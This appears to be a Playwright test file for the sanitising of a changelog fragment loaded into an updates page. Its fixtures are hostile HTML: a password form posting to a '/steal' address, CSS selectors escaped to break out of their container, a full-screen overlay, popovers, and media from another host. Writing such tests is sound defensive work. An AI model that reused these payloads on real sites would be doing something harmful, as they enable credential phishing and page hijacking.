import { expect, test, type Page } from '@playwright/test';

/**
 * Written as getComputedStyle reports it, because toHaveCSS compares with the computed value.
 */
const RED = 'rgb(255, 0, 0)';

/** Opens the updates screen on a changelog of the test's own, with the embedding library refused. */
async function openWith(page: Page, changelog: string): Promise<void> {
  // Both routes must be set before the page is opened, or its first requests would go past them.
  await page.route(/connect\.facebook\.net/, (route) => route.abort('internetdisconnected'));
  await page.route('**/data/text.html', (route) => route.fulfill({ contentType: 'text/html', body: changelog }));
  await page.goto('/updates.html', { waitUntil: 'load' });
  // The fragment may arrive after the load event, so this waits for it. Every changelog passed in
  // therefore needs exactly one h2, with the text "Changelog".
  await expect(page.locator('#text h2')).toHaveText('Changelog');
}

/** Every element the kept style rules select, outside the container (the container itself is inside). */
function selectedOutside(page: Page) {
  return page.evaluate(() => {
    const text = document.getElementById('text') as HTMLElement;
    const selectors: string[] = [];
    const walk = (rules: CSSRuleList) => {
      for (const rule of Array.from(rules)) {
        if (rule instanceof CSSStyleRule) selectors.push(rule.selectorText);
        else if (rule instanceof CSSGroupingRule) walk(rule.cssRules);
      }
    };
    for (const style of Array.from(text.querySelectorAll('style'))) if (style.sheet) walk(style.sheet.cssRules);
    // Each match is returned as its selector and the element it hit, so that a failed comparison
    // with an empty list names the rule that got out.
    return selectors.flatMap((selector) =>
      Array.from(document.querySelectorAll(selector))
        .filter((element) => !text.contains(element))
        .map((element) => `${selector} → ${element.tagName.toLowerCase()}#${element.id}`),
    );
  });
}

test.describe('a hostile changelog', () => {
  test('keeps no form and no form field: nothing typed there can be sent', async ({ page }) => {
    await openWith(
      page,
      `<h2>Changelog</h2>
<form action="http://127.0.0.1:9/steal" method="post"><label>Password <input type="password" name="p"></label>
<select name="s"><option>a</option></select><textarea name="t"></textarea><button formaction="http://127.0.0.1:9/x">Sign in</button></form>
<input type="text" form="elsewhere" name="loose"><p>Kept paragraph</p>`,
    );
    await expect(page.locator('#text').getByText('Kept paragraph')).toBeVisible();
    await expect(page.locator('#text :is(form, input, button, select, option, textarea, label, fieldset)')).toHaveCount(0);
  });

  test('cannot style anything outside its container, whatever its selectors hide', async ({ page }) => {
    const hostile = [
      '.a\\(, body',
      '.a\\[, html',
      '.q\\", :root',
      '.c\\,, body',
      'body ~ *',
      'html body + *',
      ':root ~ *',
      '.x\\28, body ~ *',
    ];
    const rules = hostile.map((selector) => `${selector} { color: ${RED} !important; }`).join('\n');
    await openWith(
      page,
      `<style>
h2 { font-size: 30px; }
${rules}
@media screen { .m\\(, body ~ * { color: ${RED} !important; } }
@supports (display: block) { .s\\(, body + * { color: ${RED} !important; } }
</style><h2>Changelog</h2>`,
    );
    // Siblings of the container and of its box, which a sibling combinator from "body" would reach.
    await page.evaluate(() => {
      const text = document.getElementById('text') as HTMLElement;
      for (const [where, id] of [
        [text, 'after-text'],
        [text.parentElement, 'after-box'],
      ] as const) {
        const sibling = document.createElement('p');
        sibling.id = id;
        sibling.textContent = id;
        where?.after(sibling);
      }
    });
    expect(await selectedOutside(page)).toEqual([]);
    for (const id of ['after-text', 'after-box', 'page-wrapper']) await expect(page.locator(`#${id}`)).not.toHaveCSS('color', RED);
    await expect(page.locator('body')).not.toHaveCSS('color', RED);
    // Its own rules still apply, to its own elements.
    await expect(page.locator('#text h2')).toHaveCSS('font-size', '30px');
  });

  test('cannot place or paint anything outside its box: fixed positions, inline styles, popovers', async ({ page }) => {
    const cover = `position: fixed; inset: 0; width: 100vw; height: 100vh; z-index: 2147483647; background: ${RED};`;
    await openWith(
      page,
      `<style>.cover { ${cover} }</style><h2>Changelog</h2>
<div class="cover" id="by-rule">by a rule</div>
<div style="${cover}" id="inline">inline</div>
<div style="position: absolute; left: -200px; top: 2000px; width: 5000px; height: 5000px; background: ${RED}" id="far"></div>
<div popover="manual" id="pop" style="${cover}">popover</div>
<a href="#pop" popovertarget="pop" popovertargetaction="show" id="opener">opener</a>
<span commandfor="pop" command="show-popover" interestfor="pop">invoker</span>`,
    );
    // Neither a popover nor anything that names one to open: a button taking them later finds none.
    await expect(page.locator('#text #opener')).toHaveText('opener');
    await expect(
      page.locator('#text :is([popover], [popovertarget], [popovertargetaction], [command], [commandfor], [interestfor])'),
    ).toHaveCount(0);
    const box = await page.locator('.updates-body').boundingBox();
    const viewport = page.viewportSize();
    if (!box || !viewport) throw new Error('no box or viewport');
    expect(box.y + box.height).toBeLessThan(viewport.height - 20);
    // Points of the screen below the box: whatever is there, it is not the changelog's.
    const points = [10, viewport.width / 2, viewport.width - 10].map((x) => ({ x, y: viewport.height - 10 }));
    const hits = await page.evaluate(
      (points) => points.map(({ x, y }) => (document.getElementById('text') as HTMLElement).contains(document.elementFromPoint(x, y))),
      points,
    );
    expect(hits).toEqual([false, false, false]);
  });
});

test.describe('a changelog that would reach other hosts', () => {
  test('plays and fetches nothing from elsewhere: its media elements go, and the policy refuses media from any other host', async ({
    page,
  }) => {
    const reached: string[] = [];
    // Answers requests to these hosts itself, so one that gets through is recorded without needing
    // a real server.
    await page.route(/^https?:\/\/(media|img)\.other\.example\//, (route) => {
      reached.push(route.request().url());
      return route.fulfill({ status: 200, body: '' });
    });
    const refused: string[] = [];
    await page.exposeFunction('__refused', (text: string) => refused.push(text));
    // Runs before the page's own scripts, so violations are reported from the start. The exposed
    // function carries them out to the refused list of the test.
    await page.addInitScript(() => {
      const report = (window as unknown as { __refused: (text: string) => void }).__refused;
      document.addEventListener('securitypolicyviolation', (event) => report(`${event.effectiveDirective} ${event.blockedURI}`));
    });
    const other = 'http://media.other.example';
    await openWith(
      page,
      `<h2>Changelog</h2>
<audio autoplay src="${other}/a.mp3"></audio>
<video preload="auto" autoplay muted poster="${other}/poster.png" src="${other}/v.mp4"><source src="${other}/s.mp4" type="video/mp4"><track src="${other}/t.vtt" default></video>
<audio controls preload="auto"><source src="${other}/b.mp3" type="audio/mpeg">Fallback words</audio>
<p>Kept paragraph</p>`,
    );
    await expect(page.locator('#text').getByText('Kept paragraph')).toBeVisible();
    await expect(page.locator('#text :is(audio, video, source, track, embed, object, iframe)')).toHaveCount(0);

    // Whatever might still make a player on this page, the policy lets no stream in from another host.
    const played = await page.evaluate(
      (address) =>
        new Audio(address).play().then(
          () => 'played',
          (error: Error) => error.name,
        ),
      `${other}/scripted.mp3`,
    );
    expect(played).not.toBe('played');
    // Polled because the report crosses from the browser to the test on its own time. The check of
    // reached comes after it, so it covers the scripted player as well as the markup.
    await expect.poll(() => refused).toContainEqual(`media-src ${other}/scripted.mp3`);
    expect(reached).toEqual([]);
  });
});

test.describe('the changelog style block', () => {
  test('a media block is confined to the container as a plain rule is: @media screen { body, p { … } }', async ({ page }) => {
    await openWith(
      page,
      `<style>@media screen { body, p { color: ${RED} !important; } }</style><h2>Changelog</h2><p id="own">Own words</p>`,
    );
    // Put after the container's box, this paragraph would match the p of the media block if that
    // selector were left unconfined.
    await page.evaluate(() => {
      const outside = document.createElement('p');
      outside.id = 'outside';
      outside.textContent = 'outside';
      document.getElementById('text')?.parentElement?.after(outside);
    });
    expect(await selectedOutside(page)).toEqual([]);
    await expect(page.locator('body')).not.toHaveCSS('color', RED);
    await expect(page.locator('#outside')).not.toHaveCSS('color', RED);
    // Inside, the block still applies: to the container (its "body") and its own paragraphs.
    await expect(page.locator('#own')).toHaveCSS('color', RED);
    await expect(page.locator('#text')).toHaveCSS('color', RED);
  });
});
